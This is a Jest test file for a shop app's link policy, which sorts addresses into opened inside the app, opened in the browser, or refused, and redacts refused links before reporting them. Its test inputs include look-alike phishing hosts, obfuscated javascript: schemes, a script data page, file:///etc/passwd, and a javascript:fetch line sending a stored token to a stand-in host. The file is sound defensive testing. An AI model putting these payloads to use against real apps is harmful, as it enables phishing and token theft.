import { Environments } from '@/model/environments';
import { store, updateEnvironment, updateSiteId } from '@/app/store';
import { setTranslationOptions } from '@/i18n';
import { errorTracker } from '@/platform';
import {
  checkAddress,
  currentAddressPolicy,
  judgeAddress,
  pictureAddress,
  reportableAddress,
  type AddressPolicy,
  type AddressVerdict,
} from './addressPolicy';

const DEV_HOST = 'development.brisaloma.com';

interface Context {
  name: string;
  language: 'es_ES' | 'pt_PT';
  environment: 'development' | 'production';
  /** The host the shop's own pages are on. */
  shop: string;
}

const CONTEXTS: Context[] = [
  { name: 'Spain, production', language: 'es_ES', environment: 'production', shop: 'www.brisaloma.es' },
  { name: 'Portugal, production', language: 'pt_PT', environment: 'production', shop: 'www.brisaloma.pt' },
  { name: 'Spain, development', language: 'es_ES', environment: 'development', shop: DEV_HOST },
  { name: 'Portugal, development', language: 'pt_PT', environment: 'development', shop: DEV_HOST },
];

function enter(context: Context) {
  setTranslationOptions(context.language);
  store.dispatch(
    updateSiteId(context.language, context.language === 'es_ES' ? 'BrisalomaES' : 'BrisalomaPT'),
  );
  store.dispatch(updateEnvironment({ ...Environments[context.environment], baseURL: context.shop }));
}

// Each case names the address with the shop's host as {shop}.
const CASES: [string, string, AddressVerdict][] = [
  ['a shop page', 'https://{shop}/s/perros?cgid=1', 'inside'],
  ['an upper-case scheme and host', 'HTTPS://{SHOP}/s/perros', 'inside'],
  ['leading blanks and control characters', '\u0001 \t\nhttps://{shop}/x', 'inside'],
  ['a %-encoded host of the shop', 'https://{shopEncoded}/x', 'inside'],
  ['a user part in front of the shop host', 'https://evil.example@{shop}/x', 'inside'],
  ['another port of the shop host', 'https://{shop}:8443/x', 'inside'],
  ['the shop over plain http', 'http://{shop}/x', 'browser'],
  ['the shop host with a trailing dot', 'https://{shop}./x', 'browser'],
  ['a foreign host', 'https://evil.example/phish', 'browser'],
  ['a look-alike that starts with the shop host', 'https://{shop}.evil.example/x', 'browser'],
  ['a look-alike that ends with the shop host', 'https://evil{shop}/x', 'browser'],
  ['the shop host as the user part', 'https://{shop}@evil.example/x', 'browser'],
  ['an encoded slash before a user part', 'https://{shop}%2F@evil.example/x', 'browser'],
  ['an international look-alike', 'https://{shopIdn}/x', 'browser'],
  ['a %-encoded foreign host', 'https://evil%2Eexample/x', 'browser'],
  ['a scheme without slashes', 'https:evil.example/x', 'browser'],
  ['backslashes after the scheme', 'https:\\\\evil.example/x', 'browser'],
  ['script', 'javascript:top.__x=1', 'refuse'],
  ['script with a mixed-case, padded scheme', '  JavaScript:top.__x=1', 'refuse'],
  ['script with a tab inside the scheme', 'java\tscript:top.__x=1', 'refuse'],
  ['script with a %-encoded scheme', '%6Aavascript:top.__x=1', 'refuse'],
  ['an inline page', 'data:text/html,<script>top.__x=1</script>', 'refuse'],
  ['a local file', 'file:///etc/passwd', 'refuse'],
  ['an Android intent', 'intent://{shop}/x#Intent;scheme=https;end', 'refuse'],
  ['a blob of the shop', 'blob:https://{shop}/0f1e', 'refuse'],
  ['a page without address', 'about:blank', 'refuse'],
  ['a shop path without host', '/s/perros', 'refuse'],
  ['a host without scheme', '//evil.example/x', 'refuse'],
  ['text that is no address', 'not an address', 'refuse'],
  ['nothing', '', 'refuse'],
];

const fill = (template: string, shop: string) =>
  template
    .replaceAll('{SHOP}', shop.toUpperCase())
    .replaceAll('{shopEncoded}', `%${shop.charCodeAt(0).toString(16)}${shop.slice(1)}`)
    .replaceAll('{shopIdn}', shop.replace('a', '\u0430'))
    .replaceAll('{shop}', shop);

describe.each(CONTEXTS)('judging an address ($name)', (context) => {
  let policy: AddressPolicy;
  beforeAll(() => {
    enter(context);
    // The sandbox's origin is judged apart below.
    policy = { shopHosts: currentAddressPolicy().shopHosts };
  });

  it.each(CASES)('%s', (_name, template, verdict) => {
    expect(judgeAddress(fill(template, context.shop), policy).verdict).toBe(verdict);
  });

  it("opens the other country's shop outside and, in production, the bare domain inside", () => {
    const other = context.language === 'es_ES' ? 'www.brisaloma.pt' : 'www.brisaloma.es';
    const production = context.environment === 'production';
    expect(judgeAddress(`https://${other}/x`, policy).verdict).toBe('browser');
    expect(judgeAddress('https://brisaloma.es/x', policy).verdict).toBe(
      production && context.language === 'es_ES' ? 'inside' : 'browser',
    );
  });
});

describe('the sandbox build', () => {
  const policy: AddressPolicy = { shopHosts: [], sandboxOrigin: 'http://127.0.0.1:8080' };

  it.each([
    ['the sandbox origin', 'http://127.0.0.1:8080/s/BrisalomaES/home', 'inside'],
    ['another port', 'http://127.0.0.1:8081/s/BrisalomaES/home', 'browser'],
    ['another name for the same machine', 'http://localhost:8080/', 'browser'],
    ['https on the sandbox host', 'https://127.0.0.1:8080/', 'browser'],
    ['script', 'javascript:top.__x=1', 'refuse'],
  ] as const)('%s', (_name, address, verdict) => {
    expect(judgeAddress(address, policy).verdict).toBe(verdict);
  });

  it('takes the sandbox origin from the environment host only when the profile names a sandbox', () => {
    store.dispatch(updateEnvironment({ ...Environments.development, baseURL: 'http://127.0.0.1:9000' }));
    expect(currentAddressPolicy().sandboxOrigin).toBe('http://127.0.0.1:9000');
  });
});

describe('pictures of shop markup', () => {
  const policy: AddressPolicy = { shopHosts: [], sandboxOrigin: 'http://127.0.0.1:8080' };

  it.each([
    ['any https address', 'https://cdn.example/a.png', 'https://cdn.example/a.png'],
    [
      'the sandbox origin',
      'http://127.0.0.1:8080/static/img/a.png',
      'http://127.0.0.1:8080/static/img/a.png',
    ],
    ['plain http elsewhere', 'http://cdn.example/a.png', null],
    ['another port of the sandbox host', 'http://127.0.0.1:8081/a.png', null],
    ['a data address', 'data:image/png;base64,AAAA', null],
    ['a script', 'javascript:alert(1)', null],
    ['a relative path', '/static/img/a.png', null],
    ['no text', undefined, null],
  ] as const)('%s', (_name, address, expected) => {
    expect(pictureAddress(address, policy)).toBe(expected);
  });

  it('takes no plain http address outside a sandbox build', () => {
    expect(pictureAddress('http://127.0.0.1:8080/a.png', { shopHosts: ['127.0.0.1'] })).toBeNull();
  });
});

describe('judging what is not text', () => {
  it.each([undefined, null, 42, { href: 'https://www.brisaloma.es/' }])('%p is refused', (value) => {
    expect(judgeAddress(value, { shopHosts: ['www.brisaloma.es'] }).verdict).toBe('refuse');
  });
});

describe('reporting a refusal', () => {
  beforeEach(() => jest.clearAllMocks());

  it.each([
    ['script', 'javascript:fetch("https://x/?t="+localStorage.token)', 'javascript:'],
    ['an inline page', 'data:text/html,<b>secret</b>', 'data:'],
    ['text that is no address', 'token=abc?session=xyz', 'token=abc'],
  ])('names %s without its query or content', (_name, address, reported) => {
    const setContext = jest.spyOn(errorTracker, 'setContext');
    expect(checkAddress(address, 'drawer').verdict).toBe('refuse');
    const extra = setContext.mock.calls.at(-1)?.[1];
    expect(extra).toEqual({ door: 'drawer', link: reported });
  });

  it('sends nothing for an address that is let through', () => {
    enter(CONTEXTS[0]!);
    const capture = jest.spyOn(errorTracker, 'captureException');
    expect(checkAddress('https://evil.example/x?token=1', 'drawer').verdict).toBe('browser');
    expect(capture).not.toHaveBeenCalled();
  });

  it('drops query, fragment and user part of a web address', () => {
    expect(reportableAddress('https://u:p@evil.example/a/b?token=1#x')).toBe('https://evil.example/a/b');
  });
});
